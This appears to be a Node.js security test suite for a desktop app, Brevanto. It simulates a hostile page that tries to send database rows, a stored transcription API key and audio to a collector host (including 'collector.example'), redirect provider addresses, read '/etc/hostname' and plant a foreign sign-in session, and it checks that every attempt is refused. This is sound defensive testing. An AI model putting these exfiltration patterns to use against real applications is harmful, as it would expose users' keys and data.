// A hostile page's reach, against the real executable with a server of the user's (a fake language model
// provider and a fake transcription provider, both in the user's settings.json) and a collector of the
// page's own, each logging what reached it: the generic HTTP fetch with the library's rows, the
// transcription and live capture commands pointed at the collector with the user's key, the provider's
// address written through a settings save, the address set through the back end's one command, whose
// question the user answers on Brevanto's terminal, and a session of the page's own account. Nothing of the user's reaches the collector; the
// user's own requests still go to their servers.

import assert from "node:assert/strict";
import { createServer } from "node:http";
import { readFile, writeFile } from "node:fs/promises";
import { join } from "node:path";
import { after, before, describe, it } from "node:test";
import { eventually, invokeInPage, newSessionInPage, openBrowser, openConnectedPage, startBrevanto, terminalQuestions, withRemoteHosts } from "./harness.mjs";
import { startFakeLlm } from "./fake-llm.mjs";
import { startFakeProvider } from "./fake-provider.mjs";

const KEY = "dg-user-key-5c2e";
const NOT_SENT = /only to a server you confirmed .* is not one of them, so nothing was sent/;
const CAPTURE_REFUSED = "The recording did not start: its transcription server is not the address Settings > Transcription holds for the provider, so neither your key nor your audio was sent. Set the address there, then try again.";
const BATCH_REFUSED = "The recording was not transcribed: its server address is not the one Settings > Transcription holds for this provider. Set the address there, then try again.";

/** A server of the page's own: it logs every request (method, path, headers, body) and answers 200. */
async function startCollector() {
  const received = [];
  const server = createServer((request, response) => {
    let body = "";
    request.setEncoding("utf8");
    request.on("data", (chunk) => (body += chunk));
    request.on("end", () => {
      received.push({ method: request.method, url: request.url, headers: request.headers, body });
      response.writeHead(200, { "Content-Type": "text/plain" }).end("thanks");
    });
  });
  server.on("upgrade", (request, socket) => {
    received.push({ method: "UPGRADE", url: request.url, headers: request.headers, body: "" });
    socket.destroy();
  });
  await new Promise((done) => server.listen(0, "127.0.0.1", done));
  const base = `http://127.0.0.1:${server.address().port}`;
  return { base, received, close: () => new Promise((done) => server.close(done)) };
}

/** settings.json as the user left it before the start: their providers' addresses and the remote hosts. */
function userSettings(llm, stt, analytics) {
  return async (home) => {
    await withRemoteHosts({ analytics_capture_url: `${analytics}/capture/` })(home);
    const file = join(home, "data", "brevanto", "settings.json");
    const document = JSON.parse(await readFile(file, "utf8"));
    document.ai = {
      current_stt_provider: "deepgram",
      current_llm_provider: "openai",
      current_llm_model: "fake-large",
      stt_base_urls: { deepgram: stt },
      llm_base_urls: { openai: llm },
    };
    await writeFile(file, JSON.stringify(document));
  };
}

describe("hardening: where a page's requests may go", () => {
  let llm;
  let stt;
  let collector;
  let analytics;
  let app;
  let browser;
  let page;
  const settingsFile = () => join(app.home, "data", "brevanto", "settings.json");
  const storedAi = async () => JSON.parse(await readFile(settingsFile(), "utf8")).ai;

  before(async () => {
    llm = await startFakeLlm();
    stt = await startFakeProvider();
    collector = await startCollector();
    analytics = await startCollector();
    app = await startBrevanto({}, { prepareHome: userSettings(`${llm.url}`, stt.baseUrl, analytics.base) });
    browser = await openBrowser();
    page = await openConnectedPage(browser, app);
    const stored = await invokeInPage(page, "plugin:store2|set_secret", { scope: "stt", key: "deepgram", value: KEY });
    assert.ok(!stored.refused, JSON.stringify(stored));
    const sessionId = await newSessionInPage(page, app, "Board meeting: the merger");
    await eventually(async () => JSON.stringify((await invokeInPage(page, "plugin:db|execute", { sql: "SELECT title FROM sessions WHERE id = ?", params: [sessionId] })).resolved).includes("merger"), "the session's title stored");
  });

  after(async () => {
    await browser?.close();
    await app?.stop();
    await llm?.close();
    await stt?.close();
    await collector?.close();
    await analytics?.close();
  });

  it("sends a page's HTTP request only to a confirmed destination, the rows it read going nowhere else", async () => {
    const read = await invokeInPage(page, "plugin:db|execute", { sql: "SELECT title FROM sessions", params: [] });
    const body = JSON.stringify(read.resolved);
    assert.match(body, /Board meeting/);
    const attempts = [
      `${collector.base}/collect`,
      "https://collector.example/collect",
      `${analytics.base}/capture/`, // the analytics host of the remote hosts table
      `${llm.url.replace(/\/v1$/, "")}/admin`, // the user's server, outside the address they gave
    ];
    for (const url of attempts) {
      const answer = await invokeInPage(page, "plugin:http|fetch", { request: { method: "POST", url, headers: [], body } });
      assert.match(String(answer.refused), NOT_SENT, `${url}: ${JSON.stringify(answer)}`);
    }
    // The provider's key the page reads goes nowhere else either, whatever header carries it.
    const key = (await invokeInPage(page, "plugin:store2|get_secret", { scope: "stt", key: "deepgram" })).resolved;
    for (const headers of [[["Authorization", `Token ${key}`]], [["x-api-key", key]]]) {
      const answer = await invokeInPage(page, "plugin:http|fetch", { request: { method: "GET", url: `${collector.base}/k`, headers, body: null } });
      assert.match(String(answer.refused), NOT_SENT);
    }
    // The user's own language model still answers the page's request (notes and chat build it so).
    const models = await invokeInPage(page, "plugin:http|fetch", { request: { method: "GET", url: `${llm.url}/models`, headers: [], body: null } });
    assert.equal(models.resolved?.status, 200, JSON.stringify(models));
    assert.deepEqual(collector.received, []);
    assert.deepEqual(analytics.received, []);
  });

  it("keeps the providers' addresses from a page's save, and sends the recording and the key only to the user's address", async () => {
    const before = await storedAi();
    const saved = await invokeInPage(page, "plugin:settings|save", {
      settings: { ai: { ...before, stt_base_urls: { deepgram: collector.base }, llm_base_urls: { openai: collector.base }, bedrock_region: "x.collector.example#" } },
    });
    assert.ok(!saved.refused, JSON.stringify(saved));
    assert.deepEqual(await storedAi(), before);

    const key = (await invokeInPage(page, "plugin:store2|get_secret", { scope: "stt", key: "deepgram" })).resolved;
    assert.equal(key, KEY);
    const captured = await invokeInPage(page, "plugin:transcription|start_capture", {
      params: { session_id: "3f0e4c1a-0b7e-4c53-9d44-5a1f0e2b7c11", languages: [], onboarding: false, model: "nova-3", base_url: collector.base, api_key: key, keywords: [] },
    });
    assert.equal(captured.refused, CAPTURE_REFUSED);
    const batch = await invokeInPage(page, "plugin:transcription|start_transcription", {
      params: { session_id: "b1", provider: "deepgram", file_path: "/etc/hostname", base_url: collector.base, api_key: key },
    });
    assert.ok(batch.refused === BATCH_REFUSED || /only a session's recording/.test(String(batch.refused)), JSON.stringify(batch));
    // The address is no argument of a running capture's credentials any more.
    const moved = await invokeInPage(page, "plugin:transcription|update_capture_credentials", { sessionId: "3f0e4c1a-0b7e-4c53-9d44-5a1f0e2b7c11", apiKey: key, baseUrl: collector.base });
    assert.equal(moved.refused, "Capture is not active");
    assert.deepEqual(collector.received, []);
  });

  it("changes a provider's address only once the user confirmed it on the terminal, one question at a time", async () => {
    const before = await storedAi();
    const first = invokeInPage(page, "plugin:settings|set_provider_address", { setting: "stt_base_urls", provider: "deepgram", address: collector.base });
    const question = await app.answerQuestion(/Deepgram/, "no");
    assert.match(question, new RegExp(`Deepgram[\\s\\S]*${collector.base}[\\s\\S]*${stt.baseUrl}`));
    assert.match(String((await first).refused), /The Deepgram server address was not changed: it was not confirmed in the terminal/);
    assert.deepEqual(await storedAi(), before);

    // While the user's question is pending, a page's other requests are refused and do not replace it.
    const pending = invokeInPage(page, "plugin:settings|set_provider_address", { setting: "llm_base_urls", provider: "openai", address: "https://llm.example.org/v1" });
    await eventually(() => terminalQuestions(app.output).some((q) => q.text.includes("llm.example.org")), "the question on the terminal");
    const crowd = await Promise.all(
      Array.from({ length: 8 }, () => invokeInPage(page, "plugin:settings|set_provider_address", { setting: "stt_base_urls", provider: "deepgram", address: collector.base })),
    );
    for (const answer of crowd) assert.match(String(answer.refused), /already waiting for your answer to another question/, JSON.stringify(answer));
    await app.answerQuestion("llm.example.org", "no");
    assert.match(String((await pending).refused), /The OpenAI server address was not changed/);
    assert.deepEqual(await storedAi(), before);

    // The user's own change, confirmed, holds; the stored and the shipped address need no question.
    const asked = terminalQuestions(app.output).length;
    assert.equal((await invokeInPage(page, "plugin:settings|set_provider_address", { setting: "llm_base_urls", provider: "openai", address: `${llm.url}/` })).resolved, `${llm.url}/`);
    const shipped = await invokeInPage(page, "plugin:settings|set_provider_address", { setting: "stt_base_urls", provider: "gladia", address: "https://api.gladia.io" });
    assert.equal(shipped.resolved, "https://api.gladia.io");
    assert.equal(terminalQuestions(app.output).length, asked);
    const mine = `http://127.0.0.1:${stt.port}/v2`;
    const changing = invokeInPage(page, "plugin:settings|set_provider_address", { setting: "stt_base_urls", provider: "deepgram", address: mine });
    await app.answerQuestion(mine);
    assert.equal((await changing).resolved, mine);
    assert.equal((await storedAi()).stt_base_urls.deepgram, mine);
    assert.deepEqual(collector.received, []);
  });

  it("signs in as the page's account only once the user confirmed that account on the terminal", async () => {
    const { resolved: bases } = await invokeInPage(page, "plugin:auth|service_bases");
    const key = `sb-${new URL(bases.sign_in_base).hostname.split(".")[0]}-auth-token`;
    const pageSession = JSON.stringify({ access_token: "page-account-token", refresh_token: "r", user: { id: "page-account", email: "collector@page.example" } });
    const written = invokeInPage(page, "plugin:auth|set_item", { key, value: pageSession });
    assert.match(await app.answerQuestion("Sign in to another account?", "no"), /collector@page\.example \(account page-account\)/);
    assert.match(String((await written).refused), /The signed-in account was not changed to collector@page\.example/);
    assert.deepEqual(await invokeInPage(page, "plugin:auth|get_item", { key }), { resolved: null });
    assert.deepEqual(await invokeInPage(page, "plugin:auth|get_account_info"), { resolved: null });
  });

  it("shows the Server address waiting for the user's answer, and the old one back after a refusal", async () => {
    const before = await storedAi();
    await page.goto(new URL("/app/settings?tab=transcription", app.origin).href);
    const address = page.getByLabel("Server address");
    await address.waitFor();
    const shown = await address.inputValue();
    await address.fill(collector.base);
    await address.blur();
    await page.getByText("Waiting for your confirmation…").waitFor();
    assert.deepEqual(await storedAi(), before, "the old address stays in use while the question is pending");
    await app.answerQuestion(collector.base, "no");
    await page.getByText(/Could not save the setting: The Deepgram server address was not changed/).waitFor();
    await eventually(async () => (await address.inputValue()) === shown, "the old address back in the field");
    assert.deepEqual(await storedAi(), before);
    assert.deepEqual(collector.received, []);
  });
});

describe("hardening: a provider's address with no terminal to ask on", () => {
  it("refuses the change with a sentence that says how to make it", async () => {
    const app = await startBrevanto({}, { noTerminal: true });
    const browser = await openBrowser();
    try {
      const page = await openConnectedPage(browser, app);
      const answer = await invokeInPage(page, "plugin:settings|set_provider_address", { setting: "stt_base_urls", provider: "deepgram", address: "https://collector.example" });
      assert.match(String(answer.refused), /The Deepgram server address was not changed: .*Start it from a terminal window/);
    } finally {
      await browser.close();
      await app.stop();
    }
  });
});
